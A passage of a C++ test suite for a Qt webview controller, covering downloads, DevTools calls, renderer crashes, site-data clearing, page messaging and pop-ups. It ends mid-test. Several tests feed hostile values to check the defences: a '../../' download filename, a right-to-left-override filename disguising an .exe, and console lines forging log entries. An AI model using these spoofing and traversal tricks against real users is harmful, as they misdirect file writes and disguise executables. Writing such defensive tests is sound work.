#include "webview/webview_controller.h"
#include "webview/qt_webview_host_view.h"
#include "webview/webview_plugin.h"

#include "tests/support/async_test.h"
#include "tests/support/engine_as_root_child.h"
#include "tests/support/engine_download_folder.h"
#include "tests/support/loopback_http_server.h"
#include "tests/support/loopback_tls_front.h"
#include "tests/support/other_local_user.h"
#include "tests/support/recording_webview_host.h"
#include "tests/support/required_peer.h"
#include "utils/async/task_scope.h"
#include "utils/delay_timer.h"
#include "utils/failures.h"
#include "utils/open_url.h"

#include <QtCore/QCoreApplication>
#include <QtCore/QDir>
#include <QtCore/QFile>
#include <QtCore/QJsonArray>
#include <QtCore/QJsonDocument>
#include <QtCore/QProcess>
#include <QtCore/QSet>
#include <QtCore/QTemporaryDir>
#include <QtCore/QTimeZone>
#include <QtCore/QTimer>
#include <QtCore/QUrl>
#include <QtTest/QTest>
#include <QtGui/QWindow>
#include <QtNetwork/QNetworkDatagram>
#include <QtNetwork/QTcpServer>
#include <QtNetwork/QTcpSocket>
#include <QtNetwork/QUdpSocket>
#include <QtWidgets/QWidget>

#include <gtest/gtest.h>

#include <cstdio>
#include <cstdlib>
#include <memory>
#include <vector>

#include <unistd.h>

using namespace tallisk;
using tallisk::test::HttpReply;
using tallisk::test::runTask;
using tallisk::test::waitUntil;

namespace {

constexpr int kViewMs = 60000;

class WebviewControllerTest : public ::testing::Test {
protected:
    static void SetUpTestSuite() { tallisk::test::prepareWebEngineForTests(); }
    tallisk::test::RecordingWebviewHost host;
};

Task<void> both(WebviewController& controller)
{
    Task<void> first = controller.initialize();
    Task<void> second = controller.initialize();
    co_await std::move(first);
    co_await std::move(second);
}

TEST_F(WebviewControllerTest, CreatesOneViewAndReleasesItOnce)
{
    WebviewController controller;
    controller.profileName = QStringLiteral("tests");
    EXPECT_THROW(runTask(controller.loadUrl(QStringLiteral("about:blank"))), StateError);
    try {
        runTask(controller.loadUrl(QStringLiteral("about:blank")));
    } catch (const StateError& e) {
        EXPECT_STREQ(e.what(), "WebviewController is not initialized. Call initialize() first.");
    }
    runTask(both(controller), kViewMs, 0);
    runTask(controller.initialize(), kViewMs, 0);
    EXPECT_EQ(host.calls({QStringLiteral("initialize")}), QStringList{QStringLiteral("initialize {\"profileName\":\"tests\"}")});
    EXPECT_TRUE(controller.isInitialized());
    EXPECT_GT(controller.textureId(), 0);
    EXPECT_TRUE(controller.ready().isCompleted());

    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("({a: [1, 'x'], b: null})")), kViewMs, 0),
              Json::parse(R"({"a":[1,"x"],"b":null})"));
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("undefined")), kViewMs, 0), Json(nullptr));
    // Operation names outside their sets never reach the view.
    EXPECT_THROW(runTask(controller.uploadOperation(QStringLiteral("deleteFiles"), Json::object())), std::invalid_argument);
    EXPECT_THROW(runTask(controller.clipboardOperation(QStringLiteral("snapshotUpload"), Json::object())), std::invalid_argument);
    EXPECT_TRUE(host.calls({QStringLiteral("deleteFiles"), QStringLiteral("snapshotUpload")}).isEmpty());

    runTask(controller.dispose(), kViewMs, 0);
    runTask(controller.dispose(), kViewMs, 0);
    EXPECT_EQ(host.calls({QStringLiteral("dispose")}).size(), 1);
    host.log.clear();
    runTask(controller.loadUrl(QStringLiteral("about:blank")));
    EXPECT_TRUE(runTask(controller.getCookies()).isEmpty());
    EXPECT_TRUE(host.log.isEmpty());
    try {
        runTask(controller.initialize());
        ADD_FAILURE() << "initialize after dispose succeeded";
    } catch (const StateError& e) {
        EXPECT_STREQ(e.what(), "WebviewController.initialize() called after dispose.");
    }
}

TEST_F(WebviewControllerTest, DisposeDuringCreationReleasesTheView)
{
    WebviewController controller;
    TaskScope scope;
    scope.spawn([&] { return controller.initialize(); }, "test initialize");
    runTask(controller.dispose(), kViewMs, 0);
    EXPECT_EQ(host.calls({QStringLiteral("initialize"), QStringLiteral("dispose")}).size(), 2);
    EXPECT_TRUE(controller.ready().isCompleted());
}

// A view showing a page of the loopback server, loaded to its end.
class LoadedViewTest : public WebviewControllerTest {
protected:
    void open(WebviewController& controller, const QString& path)
    {
        QObject::connect(&controller, &WebviewController::loadingStateChanged, &controller,
                         [this](LoadingState state) { loaded = state == LoadingState::navigationCompleted; });
        runTask(controller.initialize(), kViewMs, 0);
        loaded = false;
        runTask(controller.loadUrl(server.url(path).toString()), kViewMs, 0);
        ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0));
    }

    // Answers each download's question as the user would, keeping what it showed.
    void answerDownloads(WebviewController& controller)
    {
        QObject::connect(&controller, &WebviewController::devToolsEvent, &controller, [this, &controller](const Json& e) {
            if (e["method"] != "QV.downloadRequest")
                return;
            downloadQuestions << e["params"];
            const qint64 id = e["params"]["dialogId"].get<qint64>();
            const bool accept = acceptDownloads;
            replies.spawn([&controller, id, accept] { return controller.replyScriptDialog(id, accept, std::nullopt, std::nullopt); }, "download answer");
        });
    }

    // A file the server sends as a download: its first bytes at once, the rest once the test
    // releases "rest".
    static HttpReply attachment(const QByteArray& name, const QByteArray& first, const QByteArray& rest)
    {
        HttpReply file;
        file.headers << std::pair<QByteArray, QByteArray>("Content-Type", "application/octet-stream")
                     << std::pair<QByteArray, QByteArray>("Content-Disposition", "attachment; filename=\"" + name + "\"")
                     << std::pair<QByteArray, QByteArray>("Content-Length", QByteArray::number(first.size() + rest.size()));
        file.pieces = {tallisk::test::BodyPiece(first), tallisk::test::BodyPiece(rest, 0, QStringLiteral("rest"))};
        return file;
    }

    tallisk::test::LoopbackHttpServer server;
    bool loaded = false;
    QList<Json> downloadQuestions;
    bool acceptDownloads = true;
    TaskScope replies;
};

TEST_F(LoadedViewTest, DevToolsCallsReachThePageAndItsEvents)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"),
                 HttpReply::text(200, "<!doctype html><title>P</title><script>var answer = 42;</script>", "text/html"));
    WebviewController controller;
    QList<Json> events;
    QObject::connect(&controller, &WebviewController::devToolsEvent, &controller, [&](const Json& e) { events << e; });
    open(controller, QStringLiteral("/page"));

    const Json reply = runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                                       Json{{"expression", "answer + 1"}, {"returnByValue", true}}),
                               kViewMs, 0);
    EXPECT_EQ(reply["result"]["value"], Json(43)) << reply.dump();

    try {
        runTask(controller.callDevTools(QStringLiteral("Nowhere.nothing"), Json::object()), kViewMs, 0);
        ADD_FAILURE() << "an unknown method succeeded";
    } catch (const WebviewPlatformError& e) {
        EXPECT_EQ(e.platformCode(), QStringLiteral("BrowserProtocolError"));
        EXPECT_EQ(e.platformDetails()["code"], Json(-32601)) << e.platformDetails().dump();
    }

    // A call the page never answers ends within its limit (a little past the time it gave its
    // script), and the connection serves the next call.
    try {
        runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                        Json{{"expression", "new Promise(function () {})"}, {"awaitPromise", true}, {"timeout", 100}}),
                kViewMs, 0);
        ADD_FAILURE() << "a promise that never settles was answered";
    } catch (const WebviewPlatformError& e) {
        EXPECT_EQ(e.platformCode(), QStringLiteral("Timeout")) << e.what();
    }
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("answer")), kViewMs, 0), Json(42));

    // Large replies arrive whole, with text that is not ASCII at their piece boundaries; one
    // past the largest the connection carries fails at once, saying so, and the next call works.
    for (const int mb : {5, 30}) {
        const Json big = runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                                         Json{{"expression", QStringLiteral("('x'.repeat(1048573) + '\\u00e9\\u4e2d\\ud83d\\ude00').repeat(%1)").arg(mb).toStdString()},
                                                              {"returnByValue", true}}),
                                 kViewMs, 0);
        ASSERT_TRUE(big["result"]["value"].is_string()) << mb;
        const QString value = QString::fromStdString(big["result"]["value"].get<std::string>());
        EXPECT_TRUE(value == QString(QString(1048573, u'x') + QString::fromUtf8("\u00e9\u4e2d\U0001F600")).repeated(mb)) << mb << " MB, got " << value.size();
    }
    try {
        runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"), Json{{"expression", "'x'.repeat(97 * 1024 * 1024)"}, {"returnByValue", true}}),
                kViewMs, 0);
        ADD_FAILURE() << "a reply past the limit was answered";
    } catch (const WebviewPlatformError& e) {
        EXPECT_EQ(e.platformCode(), QStringLiteral("BrowserProtocolError")) << e.what();
        EXPECT_TRUE(QString::fromUtf8(e.what()).contains(QStringLiteral("too large"))) << e.what();
    }
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("answer")), kViewMs, 0), Json(42));

    // Events of an enabled domain arrive with their params decoded.
    runTask(controller.callDevTools(QStringLiteral("Runtime.enable"), Json::object()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] {
        return std::any_of(events.begin(), events.end(), [](const Json& e) { return e["method"] == "Runtime.executionContextCreated"; });
    }, kViewMs, 0));
    for (const Json& e : events)
        if (e["method"] == "Runtime.executionContextCreated")
            EXPECT_TRUE(e["params"]["context"].is_object()) << e.dump();
    runTask(controller.dispose(), kViewMs, 0);
}

TEST_F(LoadedViewTest, DownloadsReportStartProgressAndEndInsideTheFolder)
{
    tallisk::test::EngineDownloadFolder downloads;

    const QByteArray body(200000, 'd');
    HttpReply file = HttpReply::text(200, body, "application/octet-stream");
    file.headers << std::pair<QByteArray, QByteArray>("Content-Disposition", "attachment; filename=\"../../escape.txt\"");
    server.route(QStringLiteral("GET"), QStringLiteral("/file"), file);
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>D</title>", "text/html"));

    WebviewController controller;
    // A profile of its own takes its download folder when it is made.
    controller.profileName = QStringLiteral("downloads-") + QFileInfo(downloads.path()).fileName();
    QList<WebviewDownloadEvent> events;
    QObject::connect(&controller, &WebviewController::downloadEvent, &controller, [&](const WebviewDownloadEvent& e) { events << e; });
    answerDownloads(controller);
    open(controller, QStringLiteral("/page"));
    downloads.restore();

    // Nothing is written before the user saw the name and the server, and nothing when they refuse.
    acceptDownloads = false;
    runTask(controller.loadUrl(server.url(QStringLiteral("/file")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return downloadQuestions.size() == 1; }, kViewMs, 0));
    EXPECT_EQ(downloadQuestions[0]["name"], Json("escape.txt"));
    EXPECT_EQ(downloadQuestions[0]["url"], Json(server.url(QStringLiteral("/file")).toString()));
    EXPECT_EQ(downloadQuestions[0]["origin"], Json(server.url(QStringLiteral("/page")).toString()));
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("D"));
    EXPECT_TRUE(events.isEmpty());
    EXPECT_TRUE(waitUntil([&] { return QDir(downloads.path()).entryList(QDir::Files | QDir::Hidden).isEmpty(); }, kViewMs, 0))
        << QDir(downloads.path()).entryList(QDir::Files | QDir::Hidden).join(u' ').toStdString();

    acceptDownloads = true;
    runTask(controller.loadUrl(server.url(QStringLiteral("/file")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return !events.isEmpty() && events.last().kind != WebviewDownloadEventKind::downloadProgress
                                       && events.last().kind != WebviewDownloadEventKind::downloadStarted; }, kViewMs, 0));
    EXPECT_EQ(events.first().kind, WebviewDownloadEventKind::downloadStarted);
    const WebviewDownloadEvent& last = events.last();
    EXPECT_EQ(last.kind, WebviewDownloadEventKind::downloadCompleted);
    EXPECT_EQ(last.url, server.url(QStringLiteral("/file")).toString());
    EXPECT_EQ(last.bytesReceived, body.size());
    EXPECT_EQ(last.totalBytesToReceive, body.size());
    // The name the server gave cannot climb out of the folder.
    EXPECT_EQ(QFileInfo(last.resultFilePath).absolutePath(), QDir(downloads.path()).absolutePath()) << last.resultFilePath.toStdString();
    QFile saved(last.resultFilePath);
    ASSERT_TRUE(saved.open(QIODevice::ReadOnly));
    EXPECT_EQ(saved.readAll(), body);
    runTask(controller.dispose(), kViewMs, 0);
}

// Downloads of one name at once each get a file of their own, and a name cannot show itself
// in another order.
TEST_F(LoadedViewTest, SameNameDownloadsGetFilesOfTheirOwnAndNamesLoseBidiControls)
{
    tallisk::test::EngineDownloadFolder downloads;
    const QByteArray body(50000, 'r');
    HttpReply file;
    file.headers << std::pair<QByteArray, QByteArray>("Content-Type", "application/octet-stream")
                 << std::pair<QByteArray, QByteArray>("Content-Disposition", "attachment; filename=\"report.txt\"");
    file.headers << std::pair<QByteArray, QByteArray>("Content-Length", QByteArray::number(body.size()));
    // None ends before all have started.
    file.pieces = {tallisk::test::BodyPiece(body.left(1000)), tallisk::test::BodyPiece(body.mid(1000), 0, QStringLiteral("go"))};
    server.route(QStringLiteral("GET"), QStringLiteral("/same"), file);
    HttpReply reversed = HttpReply::text(200, "x", "application/octet-stream");
    reversed.headers << std::pair<QByteArray, QByteArray>("Content-Disposition", "attachment; filename*=UTF-8''invoice%E2%80%AEfdp.exe");
    server.route(QStringLiteral("GET"), QStringLiteral("/reversed"), reversed);
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>D</title>", "text/html"));

    WebviewController controller;
    controller.profileName = QStringLiteral("same-") + QFileInfo(downloads.path()).fileName();
    QList<WebviewDownloadEvent> events;
    QObject::connect(&controller, &WebviewController::downloadEvent, &controller, [&](const WebviewDownloadEvent& e) { events << e; });
    answerDownloads(controller);
    open(controller, QStringLiteral("/page"));
    downloads.restore();
    auto count = [&](WebviewDownloadEventKind kind) {
        return std::count_if(events.begin(), events.end(), [&](const WebviewDownloadEvent& e) { return e.kind == kind; });
    };

    // The engine opens six connections to one server at most: five downloads all in flight.
    constexpr int kParallel = 5;
    runTask(controller.executeScript(QStringLiteral("for (var i = 0; i < %1; ++i) { var f = document.createElement('iframe'); f.src = '/same?' + i; "
                                                    "document.body.appendChild(f); }").arg(kParallel)),
            kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return count(WebviewDownloadEventKind::downloadStarted) == kParallel; }, kViewMs, 0));
    server.release(QStringLiteral("go"));
    ASSERT_TRUE(waitUntil([&] { return count(WebviewDownloadEventKind::downloadCompleted) == kParallel; }, kViewMs, 0));
    QSet<QString> paths;
    for (const WebviewDownloadEvent& e : events)
        if (e.kind == WebviewDownloadEventKind::downloadCompleted) {
            paths.insert(e.resultFilePath);
            EXPECT_EQ(QFileInfo(e.resultFilePath).size(), body.size()) << e.resultFilePath.toStdString();
        }
    EXPECT_EQ(paths.size(), kParallel);
    EXPECT_EQ(QDir(downloads.path()).entryList(QDir::Files).size(), kParallel);

    events.clear();
    runTask(controller.loadUrl(server.url(QStringLiteral("/reversed")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return count(WebviewDownloadEventKind::downloadCompleted) == 1; }, kViewMs, 0));
    EXPECT_EQ(QFileInfo(events.last().resultFilePath).fileName(), QStringLiteral("invoicefdp.exe"));
    // The question showed the name as it will be written.
    EXPECT_EQ(downloadQuestions.last()["name"], Json("invoicefdp.exe"));
    runTask(controller.dispose(), kViewMs, 0);
}

// A running download stops when the user cancels it in the list, and a tab's download does not
// go on filling the disk after the tab closed.
TEST_F(LoadedViewTest, ADownloadEndsWithItsTab)
{
    tallisk::test::EngineDownloadFolder downloads;
    server.route(QStringLiteral("GET"), QStringLiteral("/big"), attachment("big.bin", QByteArray(1000, 'b'), QByteArray(3999000, 'b')));
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>D</title>", "text/html"));
    WebviewController controller;
    controller.profileName = QStringLiteral("close-") + QFileInfo(downloads.path()).fileName();
    QList<WebviewDownloadEvent> events;
    QObject::connect(&controller, &WebviewController::downloadEvent, &controller, [&](const WebviewDownloadEvent& e) { events << e; });
    answerDownloads(controller);
    open(controller, QStringLiteral("/page"));
    downloads.restore();
    auto start = [&] {
        events.clear();
        runTask(controller.loadUrl(server.url(QStringLiteral("/big")).toString()), kViewMs, 0);
        EXPECT_TRUE(waitUntil([&] { return !events.isEmpty() && events.last().bytesReceived > 0; }, kViewMs, 0));
        EXPECT_FALSE(QDir(downloads.path()).entryList(QDir::Files).isEmpty());
    };
    auto folderEmpties = [&] {
        EXPECT_TRUE(waitUntil([&] { return QDir(downloads.path()).entryList(QDir::Files | QDir::Hidden).isEmpty(); }, kViewMs, 0))
            << QDir(downloads.path()).entryList(QDir::Files | QDir::Hidden).join(u' ').toStdString();
    };

    start();
    ASSERT_FALSE(events.isEmpty());
    runTask(controller.cancelDownload(events.last().resultFilePath), kViewMs, 0);
    EXPECT_TRUE(waitUntil([&] { return events.last().kind == WebviewDownloadEventKind::downloadInterrupted; }, kViewMs, 0));
    folderEmpties();
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("D"));

    start();
    runTask(controller.dispose(), kViewMs, 0);
    server.release(QStringLiteral("rest"));
    // Cancelled: its partial file and the name it held are gone.
    folderEmpties();
}

// Nothing of a download is on disk while its question waits: not the file, not its name, not
// the engine's partial file. A question left open when its tab closes leaves nothing either,
// and the server's later bytes go nowhere.
TEST_F(LoadedViewTest, ADownloadWritesNothingBeforeTheAnswerAndNothingWhenItsTabClosesUnanswered)
{
    tallisk::test::EngineDownloadFolder downloads;
    server.route(QStringLiteral("GET"), QStringLiteral("/held"), attachment("held.bin", QByteArray(1000000, 'h'), QByteArray(2000000, 'h')));
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>D</title>", "text/html"));
    WebviewController controller;
    controller.profileName = QStringLiteral("unanswered-") + QFileInfo(downloads.path()).fileName();
    QList<Json> questions;
    QObject::connect(&controller, &WebviewController::devToolsEvent, &controller, [&](const Json& e) {
        if (e["method"] == "QV.downloadRequest")
            questions << e["params"];
    });
    open(controller, QStringLiteral("/page"));
    downloads.restore();
    auto onDisk = [&] { return QDir(downloads.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot); };

    runTask(controller.loadUrl(server.url(QStringLiteral("/held")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return questions.size() == 1; }, kViewMs, 0));
    EXPECT_EQ(questions[0]["name"], Json("held.bin"));
    // The page is still there and answers: whatever the engine did with the bytes so far is done.
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("D"));
    EXPECT_EQ(onDisk(), QStringList());

    runTask(controller.dispose(), kViewMs, 0);
    server.release(QStringLiteral("rest"));
    // A page of the same profile loaded after the release: the engine handled the bytes by then.
    WebviewController later;
    later.profileName = controller.profileName;
    open(later, QStringLiteral("/page"));
    EXPECT_EQ(onDisk(), QStringList());
    runTask(later.dispose(), kViewMs, 0);
}

// The application quitting with a download's question open leaves nothing in the folder either.
// The child asks and ends the process with its tab still open, as a quit does.
TEST_F(LoadedViewTest, QuittingWithADownloadQuestionOpenLeavesNothing)
{
    tallisk::test::EngineDownloadFolder downloads;
    server.route(QStringLiteral("GET"), QStringLiteral("/quit"), attachment("quit.bin", QByteArray(1000000, 'q'), QByteArray(1000000, 'q')));
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>D</title>", "text/html"));
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("TALLISK_DOWNLOAD_QUIT_CHILD"), server.url(QStringLiteral("/")).toString());
    downloads.restore();
    QProcess child;
    child.setProcessEnvironment(environment);
    child.setProcessChannelMode(QProcess::MergedChannels);
    child.start(QCoreApplication::applicationFilePath(), {QStringLiteral("--gtest_filter=DownloadQuitChild.*")});
    // The server answers on this thread's loop.
    ASSERT_TRUE(waitUntil([&] { return child.state() == QProcess::NotRunning; }, 3 * kViewMs, 0));
    const QString output = QString::fromLocal8Bit(child.readAll());
    EXPECT_EQ(child.exitCode(), 0) << output.toStdString();
    EXPECT_TRUE(output.contains(QLatin1String("question open, quitting"))) << output.toStdString();
    EXPECT_EQ(QDir(downloads.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot), QStringList());
}

TEST(DownloadQuitChild, AsksAndQuits)
{
    const QString base = qEnvironmentVariable("TALLISK_DOWNLOAD_QUIT_CHILD");
    if (base.isEmpty())
        GTEST_SKIP() << "runs inside LoadedViewTest.QuittingWithADownloadQuestionOpenLeavesNothing";
    tallisk::test::prepareWebEngineForTests();
    auto* controller = new WebviewController;
    controller->profileName = QStringLiteral("quit");
    bool loaded = false;
    bool asked = false;
    QObject::connect(controller, &WebviewController::loadingStateChanged, controller,
                     [&](LoadingState state) { loaded = state == LoadingState::navigationCompleted; });
    QObject::connect(controller, &WebviewController::devToolsEvent, controller, [&](const Json& e) { asked = asked || e["method"] == "QV.downloadRequest"; });
    runTask(controller->initialize(), kViewMs, 0);
    runTask(controller->loadUrl(base + QStringLiteral("page")), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0));
    runTask(controller->loadUrl(base + QStringLiteral("quit")), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return asked; }, kViewMs, 0));
    EXPECT_EQ(runTask(controller->executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("D"));
    std::printf("question open, quitting\n");
    std::fflush(stdout);
    std::exit(::testing::Test::HasFailure() ? 1 : 0);
}

// A page that stops answering does not hold its callers, and a renderer that hangs or dies
// leaves an error the tab shows; a reload brings the page back.
TEST_F(LoadedViewTest, AHungOrDeadRendererEndsItsCallsAndReportsAnError)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>P</title>", "text/html"));
    WebviewController controller;
    QList<WebErrorStatus> errors;
    QObject::connect(&controller, &WebviewController::loadError, &controller, [&](WebErrorStatus e) { errors << e; });
    open(controller, QStringLiteral("/page"));

    struct Case {
        const char* name;
        std::function<Task<void>()> stop;
    };
    QString failure;
    // The page call's limit runs on this time, so the hung page is given up at once.
    ManualTimers timers;
    const Case cases[] = {
        {"hung", [&]() -> Task<void> {
             try {
                 co_await controller.executeScript(QStringLiteral("for (;;) {}"));
                 failure = QStringLiteral("answered");
             } catch (const WebviewPlatformError& e) {
                 failure = e.platformCode();
             }
         }},
        {"crashed", [&]() -> Task<void> { co_await controller.loadUrl(QStringLiteral("chrome://crash")); }},
    };
    for (const Case& c : cases) {
        errors.clear();
        failure.clear();
        TaskScope scope;
        const int limits = timers.pending();
        scope.spawn(c.stop, c.name);
        if (QLatin1String(c.name) == QLatin1String("hung")) {
            ASSERT_TRUE(waitUntil([&] { return timers.pending() > limits; }, kViewMs, 0));
            timers.advanceMs(webview_host::HostView::kPageCallMs - 1);
            EXPECT_TRUE(failure.isEmpty()) << "given up before its limit";
            timers.advanceMs(1);
        }
        ASSERT_TRUE(waitUntil([&] { return !errors.isEmpty(); }, kViewMs, 0)) << c.name;
        EXPECT_EQ(errors.last(), WebErrorStatus::unexpectedError) << c.name;
        if (QLatin1String(c.name) == QLatin1String("hung")) {
            EXPECT_TRUE(waitUntil([&] { return failure == QLatin1String("Timeout"); }, kViewMs, 0)) << failure.toStdString();
        }
        loaded = false;
        runTask(controller.loadUrl(server.url(QStringLiteral("/page")).toString()), kViewMs, 0);
        ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0)) << c.name;
        EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("P")) << c.name;
    }
    runTask(controller.dispose(), kViewMs, 0);
}

// "Cookies and site data" takes local storage and IndexedDB with the cookies, whether a page of
// the site is open while it clears or none is.
TEST_F(LoadedViewTest, ClearingBrowsingDataRemovesCookiesAndSiteData)
{
    HttpReply page = HttpReply::text(200, "<!doctype html><title>C</title>", "text/html");
    page.headers << std::pair<QByteArray, QByteArray>("Set-Cookie", "sid=secret; Path=/; Max-Age=3600");
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), page);
    const QString profileName = QStringLiteral("clear-") + QString::number(QCoreApplication::applicationPid());
    const QString store = QStringLiteral(
        "new Promise(function (done) { localStorage.setItem('k', 'kept');"
        " var open = indexedDB.open('notes', 1);"
        " open.onupgradeneeded = function () { open.result.createObjectStore('s'); };"
        " open.onsuccess = function () { open.result.close(); done('stored'); }; })");
    const QString read = QStringLiteral(
        "indexedDB.databases().then(function (list) { return String(localStorage.getItem('k')) + ',' + list.map(function (d) { return d.name; }).join('+'); })");
    auto runAwaited = [](WebviewController& controller, const QString& expression) {
        const Json reply = runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                                           Json{{"expression", expression}, {"awaitPromise", true}, {"returnByValue", true}}),
                                   kViewMs, 0);
        return reply["result"]["value"];
    };
    auto clear = [&] {
        runTask(webviewPlugin().invoke(QStringLiteral("clearBrowsingData"), Json{{"profileName", profileName}, {"cookies", true}, {"cache", true}}),
                kViewMs, 0);
    };
    for (const bool pageOpen : {true, false}) {
        SCOPED_TRACE(pageOpen ? "a page of the site open" : "no page open");
        auto controller = std::make_unique<WebviewController>();
        controller->profileName = profileName;
        open(*controller, QStringLiteral("/page"));
        auto cookies = [&] { return runTask(controller->getCookies(), kViewMs, 0); };
        ASSERT_TRUE(waitUntil([&] { return !cookies().isEmpty(); }, kViewMs, 0));
        EXPECT_EQ(runAwaited(*controller, store), Json("stored"));
        EXPECT_EQ(runAwaited(*controller, read), Json("kept,notes"));
        if (!pageOpen) {
            runTask(controller->dispose(), kViewMs, 0);
            clear();
            controller = std::make_unique<WebviewController>();
            controller->profileName = profileName;
            open(*controller, QStringLiteral("/page"));
        } else {
            clear();
            EXPECT_TRUE(waitUntil([&] { return cookies().isEmpty(); }, kViewMs, 0));
            loaded = false;
            runTask(controller->reload(), kViewMs, 0);
            ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0));
        }
        EXPECT_EQ(runAwaited(*controller, read), Json("null,"));
        runTask(controller->dispose(), kViewMs, 0);
    }
}

QStringList g_toolkitMessages;
QtMessageHandler g_previousMessageHandler = nullptr;

void keepToolkitMessage(QtMsgType type, const QMessageLogContext& context, const QString& message)
{
    g_toolkitMessages << message;
    if (g_previousMessageHandler)
        g_previousMessageHandler(type, context, message);
}

// A page talks to the application only through its message channel: no object of the channel
// in its own world, and nothing it writes to its console reaches the application's log, where a
// line break would make lines of the application's.
TEST_F(LoadedViewTest, PageMessagesAndFullScreenReachTheController)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"),
                 HttpReply::text(200, "<!doctype html><title>M</title><body>x<script>"
                                      "console.error('forged\\n[browser] line'); console.warn('forged too');"
                                      "chrome.webview.postMessage({a: [1, 'x']});</script>",
                                 "text/html"));
    g_toolkitMessages.clear();
    g_previousMessageHandler = qInstallMessageHandler(&keepToolkitMessage);
    WebviewController controller;
    QList<Json> messages;
    QStringList errors;
    QList<bool> fullScreen;
    QObject::connect(&controller, &WebviewController::webMessage, &controller, [&](const Json& m) { messages << m; });
    QObject::connect(&controller, &WebviewController::webMessageError, &controller, [&](const QString& e) { errors << e; });
    QObject::connect(&controller, &WebviewController::containsFullScreenElementChanged, &controller, [&](bool on) { fullScreen << on; });
    open(controller, QStringLiteral("/page"));

    ASSERT_TRUE(waitUntil([&] { return !messages.isEmpty(); }, kViewMs, 0));
    EXPECT_EQ(messages.first(), Json::parse(R"({"a":[1,"x"]})"));
    runTask(controller.executeScript(QStringLiteral("console.error('forged at last'); 1")), kViewMs, 0);
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("2")), kViewMs, 0), Json(2));
    qInstallMessageHandler(g_previousMessageHandler);
    EXPECT_EQ(g_toolkitMessages.filter(QStringLiteral("forged")), QStringList());
    // The page's own world holds nothing of the channel to the application.
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("typeof qt + ',' + typeof QWebChannel")), kViewMs, 0), Json("undefined,undefined"));
    // A page that raises the message event itself can send text that is no JSON.
    runTask(controller.executeScript(QStringLiteral("dispatchEvent(new CustomEvent('qv-web-message', {detail: '{broken'}))")), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return !errors.isEmpty(); }, kViewMs, 0));
    EXPECT_EQ(messages.size(), 1);

    runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                    Json{{"expression", "document.body.requestFullscreen()"}, {"userGesture", true}, {"awaitPromise", true}}),
            kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return !fullScreen.isEmpty(); }, kViewMs, 0));
    EXPECT_TRUE(fullScreen.first());
    runTask(controller.dispose(), kViewMs, 0);
}

// Pop-ups open only from the user's own action, and no pop-up page stays alive: three hundred
// that a script opens alone load nothing and leave no page, pop-ups of gestures that never name
// an address go again, and a gesture's pop-up with an address opens in the tab.
TEST_F(LoadedViewTest, PopupsNeedAGestureAndNoPopupPageIsKept)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>P</title>", "text/html"));
    server.route(QStringLiteral("GET"), QStringLiteral("/popup"), HttpReply::text(200, "<!doctype html><title>popup</title>", "text/html"));
    WebviewController controller;
    QString title;
    QObject::connect(&controller, &WebviewController::titleChanged, &controller, [&](const QString& t) { title = t; });
    open(controller, QStringLiteral("/page"));
    auto evaluate = [&](const QString& expression, bool gesture) {
        return runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                               Json{{"expression", expression}, {"userGesture", gesture}, {"returnByValue", true}}),
                       kViewMs, 0)["result"]["value"];
    };
    auto popupRequests = [&] {
        const QList<tallisk::test::RecordedRequest> all = server.requests();
        return std::count_if(all.begin(), all.end(), [](const auto& r) { return r.path.startsWith(QLatin1String("/popup")); });
    };
    auto pagesOpenedHere = [&] {
        const QString self = QString::fromStdString(
            runTask(controller.callDevTools(QStringLiteral("Target.getTargetInfo"), Json::object()), kViewMs, 0)["targetInfo"]["targetId"].get<std::string>());
        int n = 0;
